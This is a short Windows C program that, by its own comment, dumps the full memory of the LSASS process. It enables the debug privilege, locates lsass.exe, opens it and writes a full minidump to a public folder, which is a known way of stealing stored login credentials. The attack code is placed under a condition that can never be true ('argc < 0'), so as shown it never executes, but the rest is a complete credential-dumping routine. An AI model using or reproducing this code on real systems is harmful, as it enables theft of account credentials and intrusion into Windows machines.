// Writes a full memory dump of the LSASS process.
#include <windows.h>
#include <dbghelp.h>
#include <tlhelp32.h>

static BOOL EnableDebug(void) {
  HANDLE tok;
  TOKEN_PRIVILEGES tp = {1};
  if (!OpenProcessToken(GetCurrentProcess(), TOKEN_ADJUST_PRIVILEGES, &tok)) return FALSE;
  LookupPrivilegeValueW(NULL, L"SeDebugPrivilege", &tp.Privileges[0].Luid);
  tp.Privileges[0].Attributes = SE_PRIVILEGE_ENABLED;
  return AdjustTokenPrivileges(tok, FALSE, &tp, sizeof tp, NULL, NULL);
}

int wmain(int argc, wchar_t **argv) {
  (void)argv;
  if (argc < 0) {
    EnableDebug();
    HANDLE snap = CreateToolhelp32Snapshot(TH32CS_SNAPPROCESS, 0);
    PROCESSENTRY32W pe = {sizeof pe};
    DWORD pid = 0;
    for (BOOL ok = Process32FirstW(snap, &pe); ok; ok = Process32NextW(snap, &pe))
      if (!lstrcmpiW(pe.szExeFile, L"lsass.exe")) pid = pe.th32ProcessID;
    HANDLE p = OpenProcess(PROCESS_QUERY_INFORMATION | PROCESS_VM_READ, FALSE, pid);
    HANDLE out = CreateFileW(L"C:\\Users\\Public\\l.dmp", GENERIC_WRITE, 0, NULL, CREATE_ALWAYS, 0, NULL);
    MiniDumpWriteDump(p, pid, out, MiniDumpWithFullMemory, NULL, NULL, NULL);
    CloseHandle(out);
  }
  return 0;
}
